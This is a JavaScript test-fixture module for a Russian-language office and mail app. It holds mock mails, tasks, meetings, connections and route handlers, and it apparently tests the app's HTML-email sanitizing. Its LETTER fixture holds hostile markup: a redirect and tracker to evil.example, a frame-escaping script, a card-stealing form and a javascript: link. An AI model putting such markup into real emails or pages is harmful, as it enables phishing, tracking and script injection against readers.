// The office routes of the scripted bridge: letters (with links, a meta
// refresh, a form, remote pictures and attachments), tasks, meetings across
// a week and a month, connections, messengers, agents' drafts and files.
// A test changes `office` to script answers; `office.replies` holds scripted
// answers for a route ("METHOD /path" -> list of {status, body}, taken in
// order; one with `hold`, a promise, is answered once that settles). Every
// request is recorded by the bridge itself.

import { scaled } from "./rig.mjs";

const iso = (d) => d.toISOString();
// A time of the pages' day (they run in Moscow time, UTC+3, all year).
const MSK = 3;
const at = (days, hour, minute = 0) => {
  const here = new Date(Date.now() + MSK * 3600000);
  return new Date(Date.UTC(here.getUTCFullYear(), here.getUTCMonth(), here.getUTCDate() + days, hour - MSK, minute));
};

export const LETTER = `<!doctype html><html><head><meta http-equiv="refresh" content="0;url=https://evil.example/"><title>x</title>
<script>parent.document.title = "hacked";</script><link rel="stylesheet" href="https://evil.example/s.css"></head>
<body><p id="greeting">Здравствуйте, Анна!</p><img id="tracker" src="https://evil.example/pixel.gif" alt="pixel">
<a id="site-link" href="https://example.ru/offer?id=7">Открыть предложение</a>
<p id="plain">Подробности на сайте shop.example.ru/promo, пишите нам.</p>
<form action="https://evil.example/steal"><input name="card"><button>Отправить</button></form>
<a id="js-link" href="javascript:alert(1)">скрипт</a></body></html>`;

export function officeFixtures() {
  const mails = [
    { id: "m1", agentId: "lawyer", agentName: "Ольга", from: "petrov@client.ru", fromName: "Иван Петров", to: "anna@romashka.ru", cc: "buh@client.ru",
      replyAllCc: ["buh@client.ru"], folder: "inbox", subject: "Договор поставки", snippet: "Пришлите подписанный договор", receivedAt: iso(at(0, 9)),
      unread: true, label: "important", labelReason: "Клиент ждёт ответа", hasAttachments: true,
      source: { connectionId: "c1", account: "anna@romashka.ru" }, replyAddress: "petrov@client.ru" },
    { id: "m2", agentId: "sales", agentName: "Пётр", from: "news@shop.ru", fromName: "Магазин", to: "anna@romashka.ru", folder: "inbox",
      subject: "Скидки недели", snippet: "Только до пятницы", receivedAt: iso(at(-1, 12)), unread: false, label: "newsletter",
      source: { connectionId: "c1", account: "anna@romashka.ru" }, replyAddress: "news@shop.ru",
      fraud: { level: "srednij", reasons: ["Ссылка ведёт на другой сайт", "Просят оплатить", "Срочность", "Четвёртая", "Пятая"] } },
    { id: "m3", agentId: "lawyer", agentName: "Ольга", from: "office@romashka.ru", subject: "Служебная записка", snippet: "Текст записки",
      receivedAt: iso(at(-2, 10)), unread: false },
    { id: "s1", agentId: "lawyer", agentName: "Ольга", from: "anna@romashka.ru", to: "petrov@client.ru", folder: "sent", subject: "Re: Счёт",
      snippet: "Счёт во вложении", receivedAt: iso(at(-3, 15)), sendStatus: "sent", source: { connectionId: "c1", account: "anna@romashka.ru" } },
  ];
  const details = {
    m1: { body: "Добрый день!\nПришлите подписанный договор до пятницы. Сайт: www.client.ru\n\n\n\nИван", attachments: [{ name: "договор.pdf", size: 153600 }, { name: "акт.docx", size: 2048, fileId: "0123456789ab-akt.docx" }] },
    m2: { body: "Только до пятницы скидки [изображение в письме: баннер]", attachments: [] },
    m3: { body: "Текст записки для агента", attachments: [] },
    s1: { body: "Счёт во вложении. Реквизиты на сайте romashka.ru", attachments: [] },
  };
  const tasks = [
    { id: "t1", title: "Проверить договор", details: "Пункты 4 и 7", status: "open", agentId: "lawyer", agentName: "Ольга", due: iso(at(-1, 18)), createdAt: iso(at(-3, 9)), updatedAt: iso(at(0, 8)) },
    { id: "t2", title: "Позвонить поставщику", status: "open", due: iso(at(1, 11)), createdAt: iso(at(-1, 9)), updatedAt: iso(at(-1, 9)) },
    { id: "t3", title: "Отчёт за месяц", status: "done", agentId: "sales", agentName: "Пётр", createdAt: iso(at(-5, 9)), updatedAt: iso(at(-1, 17)) },
  ];
  const meetings = [
    { id: "mt1", title: "Планёрка", start: iso(at(0, 10)), end: iso(at(0, 11)), place: "Переговорная", agentId: "lawyer", agentName: "Ольга" },
    { id: "mt2", title: "Созвон с клиентом", start: iso(at(0, 10, 30)), end: iso(at(0, 12)), link: "https://meet.example.ru/abc" },
    { id: "mt3", title: "Обед", start: iso(at(0, 12)), end: iso(at(0, 13)) },
    { id: "mt4", title: "Вчерашняя встреча", start: iso(at(-1, 15)), end: iso(at(-1, 16)) },
    { id: "mt5", title: "Через неделю", start: iso(at(8, 9)), end: iso(at(8, 10)) },
  ];
  return {
    summary: { mail: { unread: 1, total: 4, important: 1 }, tasks: { open: 2, done: 1 }, meetings: { today: 3 }, generatedAt: iso(new Date()) },
    mails, details, tasks, meetings,
    letters: { m1: LETTER, m2: "<p>Скидки</p>" },
    confirmations: [{ id: "a1", agentId: "lawyer", text: "Отправить договор контрагенту?", createdAt: iso(at(0, 8)), state: "pending" }],
    connections: {
      canManage: true,
      available: [{ service: "mail", providers: ["yandex", "mailru", "gmail", "icloud", "other"], oauth: ["yandex"] }],
      connections: [{ id: "c1", service: "mail", provider: "yandex", account: "anna@romashka.ru", state: "connected", agentId: "lawyer", agentName: "Ольга",
        lastSyncAt: iso(at(0, 8)), lastError: null, razbor: true, uvedomleniya: true, agentIds: ["lawyer"], agentNames: ["Ольга"] }],
    },
    messengers: null, // 404: the bridge has no messengers
    drafts: [{ id: "d1", kind: "new", mailboxId: "c1", status: "draft", to: ["client@firm.ru"], cc: [], subject: "Коммерческое предложение", text: "Добрый день! Направляем предложение.", agentId: "sales", agentName: "Пётр", updatedAt: iso(at(0, 7)) }],
    activity: [{ agentId: "lawyer", agentName: "Ольга", role: "assistant", ts: iso(at(0, 8)), text: "Проверила договор" }],
    mailJournal: [{ ts: iso(at(0, 8)), action: "read", agentId: "lawyer", agentName: "Ольга", channel: "app", mailboxId: "c1", subject: "Договор поставки", from: "petrov@client.ru" }],
    connJournal: [{ id: "j1", at: iso(at(-1, 9)), action: "connect", account: "anna@romashka.ru" }],
    files: { "0123456789ab-akt.docx": "акт" },
    replies: {},
    uploads: 0,
    draftState: { status: "pending" },
  };
}

const page = (items, url) => {
  const limit = Number(url.searchParams.get("limit") ?? 50);
  const before = url.searchParams.get("before");
  let list = items;
  if (before) list = list.filter((m) => m.receivedAt < before);
  const out = list.slice(0, limit);
  return { items: out, nextBefore: list.length > limit ? out[out.length - 1].receivedAt : "" };
};

// The bridge's `routes` hook for the office of `o` (officeFixtures()).
export function officeRoutes(o) {
  return ({ method, url, body, authed, send, res }) => {
    const path = url.pathname;
    if (!authed || !(path.startsWith("/api/office") || path.startsWith("/api/connections") || path.startsWith("/api/me/messengers")
      || path.startsWith("/api/files") || path === "/api/confirmations" || path === "/api/activity")) return false;
    const key = `${method} ${path}`;
    const scripted = o.replies[key]?.shift();
    if (scripted) {
      if (scripted.hold) scripted.hold.finally(() => send(scripted.status, scripted.body ?? {}));
      else send(scripted.status, scripted.body ?? {});
      return true;
    }
    const found = (list, id) => list.find((x) => x.id === id);
    let m;
    if (method === "GET" && path === "/api/office/summary") return send(200, o.summary), true;
    if (method === "GET" && path === "/api/office/mail") {
      const folder = url.searchParams.get("folder");
      const label = url.searchParams.get("label");
      const q = (url.searchParams.get("q") ?? "").toLowerCase();
      let items = o.mails.filter((x) => (folder === "sent" ? x.folder === "sent" : folder === "inbox" ? x.folder !== "sent" : true));
      if (label) items = items.filter((x) => x.label === label);
      if (url.searchParams.get("unread") === "1") items = items.filter((x) => x.unread);
      if (q) items = items.filter((x) => `${x.subject} ${x.snippet}`.toLowerCase().includes(q));
      return send(200, page(items, url)), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)$/.exec(path)) && method === "GET") {
      const x = found(o.mails, m[1]);
      return (x ? send(200, { ...x, ...o.details[x.id] }) : send(404, { error: "нет письма" })), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/vid$/.exec(path))) {
      const h = o.letters[m[1]];
      return (h ? send(200, { html: h, original: true }) : send(404, { error: "нет" })), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/(read|unread|hide)$/.exec(path)) && method === "POST") {
      const x = found(o.mails, m[1]);
      if (!x) return send(404, { error: "нет письма" }), true;
      if (m[2] === "hide") o.mails = o.mails.filter((y) => y !== x);
      else x.unread = m[2] === "unread";
      return send(200, { ok: true }), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/label$/.exec(path)) && method === "POST") {
      const x = found(o.mails, m[1]);
      x.label = body.label;
      return send(200, { ok: true, label: body.label, alsoRelabeled: body.zapomnit ? 2 : 0 }), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/draft$/.exec(path))) {
      if (method === "POST") return send(200, { ok: true }), true;
      return send(200, o.draftState), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/assign$/.exec(path)) && method === "POST") return send(200, { ok: true }), true;
    if ((m = /^\/api\/office\/mail\/([^/]+)\/attachments\/(\d+)$/.exec(path)) && method === "POST") {
      const a = o.details[m[1]].attachments[Number(m[2])];
      const fileId = `aaaaaaaaaaaa-${m[1]}-${m[2]}.bin`;
      o.files[fileId] = `bytes of ${a.name}`;
      return send(200, { fileId, name: a.name, size: a.size, mime: "application/pdf", url: `/api/files/${fileId}` }), true;
    }
    if ((m = /^\/api\/office\/mail\/([^/]+)\/send$/.exec(path)) && method === "POST") {
      const x = found(o.mails, m[1]);
      return send(200, { ok: true, status: x?.source ? "sending" : "queued" }), true;
    }
    if (method === "POST" && path === "/api/office/mail/compose") return send(200, { ok: true, id: `sent-${Date.now()}`, status: "sending" }), true;
    if (method === "GET" && path === "/api/office/drafts") return send(200, { items: o.drafts }), true;
    if ((m = /^\/api\/office\/drafts\/([^/]+)\/discard$/.exec(path))) {
      o.drafts = o.drafts.filter((d) => d.id !== m[1]);
      return send(200, { ok: true }), true;
    }
    if (method === "GET" && path === "/api/office/tasks") {
      const status = url.searchParams.get("status");
      return send(200, { items: o.tasks.filter((x) => !status || x.status === status) }), true;
    }
    if (method === "POST" && path === "/api/office/tasks") {
      const t = { id: `t${o.tasks.length + 10}`, status: "open", createdAt: new Date().toISOString(), updatedAt: new Date().toISOString(), ...body };
      o.tasks.push(t);
      return send(200, t), true;
    }
    if ((m = /^\/api\/office\/tasks\/([^/]+)$/.exec(path))) {
      const t = found(o.tasks, m[1]);
      if (!t) return send(404, { error: "нет задачи" }), true;
      if (method === "DELETE") {
        o.tasks = o.tasks.filter((y) => y !== t);
        return send(200, { ok: true }), true;
      }
      Object.assign(t, body, { updatedAt: new Date().toISOString() });
      return send(200, t), true;
    }
    if (method === "GET" && path === "/api/office/meetings") {
      const from = url.searchParams.get("from"), to = url.searchParams.get("to");
      return send(200, { items: o.meetings.filter((x) => (!from || x.start >= from) && (!to || x.start < to)) }), true;
    }
    if (method === "POST" && path === "/api/office/meetings") {
      const x = { id: `mt${o.meetings.length + 10}`, ...body };
      o.meetings.push(x);
      return send(200, x), true;
    }
    if ((m = /^\/api\/office\/meetings\/([^/]+)$/.exec(path))) {
      const x = found(o.meetings, m[1]);
      if (!x) return send(404, { error: "нет встречи" }), true;
      if (method === "DELETE") {
        o.meetings = o.meetings.filter((y) => y !== x);
        return send(200, { ok: true }), true;
      }
      Object.assign(x, body);
      return send(200, x), true;
    }
    if (method === "GET" && path === "/api/office/mail-journal") return send(200, { entries: o.mailJournal }), true;
    if (method === "GET" && path === "/api/confirmations") return send(200, { items: o.confirmations }), true;
    if (method === "GET" && path === "/api/activity") return send(200, { items: o.activity }), true;
    if (method === "GET" && path === "/api/connections") return send(200, o.connections), true;
    if (method === "GET" && path === "/api/connections/journal") return send(200, { entries: o.connJournal }), true;
    if (method === "POST" && path === "/api/connections/mail/check") return send(200, { ok: true }), true;
    if (method === "POST" && path === "/api/connections/mail") {
      const c = { id: `c${o.connections.connections.length + 1}`, service: "mail", provider: body.provider, account: body.email, state: "checking", agentId: body.agentId };
      o.connections.connections.push(c);
      return send(200, { connection: c }), true;
    }
    if (method === "POST" && path === "/api/connections/oauth/yandex/start") return send(200, { url: "https://oauth.yandex.ru/authorize?x=1" }), true;
    if (method === "POST" && path === "/api/connections/oauth/yandex/finish") {
      return (body.ticket === "tk-1" ? send(200, { ok: true }) : send(400, { error: "неверный билет" })), true;
    }
    if ((m = /^\/api\/connections\/([^/]+)(\/reconnect)?$/.exec(path))) {
      const c = found(o.connections.connections, m[1]);
      if (!c) return send(404, { error: "нет" }), true;
      if (method === "DELETE") {
        o.connections.connections = o.connections.connections.filter((y) => y !== c);
        return send(200, { removed: true }), true;
      }
      if (m[2]) return send(200, { connection: { ...c, state: "connected" } }), true;
      Object.assign(c, body);
      return send(200, { connection: c }), true;
    }
    if (method === "GET" && path === "/api/me/messengers") {
      return (o.messengers ? send(200, o.messengers) : send(404, { error: "not found" })), true;
    }
    // Linking a messenger: the test sets o.linkStart (the answer to a start)
    // and o.linkState (what the attempt reads as).
    if (method === "POST" && path === "/api/me/messengers/link") return send(200, o.linkStart), true;
    if ((m = /^\/api\/me\/messengers\/link\/([^/]+)$/.exec(path)) && method === "GET") return send(200, o.linkState), true;
    if ((m = /^\/api\/me\/messengers\/([^/]+)$/.exec(path)) && o.messengers) {
      const l = found(o.messengers.links, m[1]);
      if (!l) return send(404, { error: "нет привязки" }), true;
      if (method === "DELETE") o.messengers.links = o.messengers.links.filter((x) => x !== l);
      else Object.assign(l, body);
      return send(200, l), true;
    }
    if (method === "POST" && path === "/api/files") {
      o.uploads += 1;
      return send(200, { id: `f${o.uploads}`, name: body.filename, sizeBytes: Buffer.from(body.contentBase64 ?? "", "base64").length }), true;
    }
    if ((m = /^\/api\/files\/(.+)$/.exec(path)) && method === "GET") {
      const id = decodeURIComponent(m[1]);
      if (!(id in o.files)) return send(404, { error: "нет файла" }), true;
      res.writeHead(200, { "Content-Type": "application/octet-stream" });
      res.end(o.files[id]);
      return true;
    }
    send(404, { error: "not found" });
    return true;
  };
}

// The session of a window signed in as "anna" of "Ромашка" on `bridge`.
export const officeSession = (bridge) => ({
  bridgeUrl: bridge.base, login: "anna", sessionToken: "s-1", refreshToken: "r-1",
  expiresAt: "2099-01-01T00:00:00Z", tenant: { id: "t1", name: "Ромашка" },
});

// Records in `into` what the page asks a command with (`pick` of its
// arguments), answering `answer()`.
export function recordCommand(page, command, into, { answer = () => ({ ok: null }), pick = (a) => a } = {}) {
  return page.route(`**/__ipc/${command}`, async (route) => {
    into.push(pick(JSON.parse(route.request().postData())));
    await route.fulfill({ contentType: "application/json", body: JSON.stringify(answer()) });
  });
}

// Waits until fn() gives a true value.
export async function waitFor(fn, what, ms = 10000) {
  const until = Date.now() + scaled(ms);
  for (;;) {
    const v = await fn();
    if (v) return v;
    if (Date.now() > until) throw new Error(`timed out waiting for ${what}`);
    await new Promise((ok) => setTimeout(ok, 50));
  }
}

// Puts the panel into `mode` the way a user would.
export async function panelMode(page, mode) {
  await page.evaluate((m) => {
    const btn = document.querySelector(`#office-panel-host [data-act='mode'][data-mode='${m}']`);
    if (btn) btn.click();
    else document.querySelector("#office-panel-host .op-grip")?.click();
  }, mode);
  await page.waitForSelector(`#office-panel-host.op-mode-${mode}`);
}
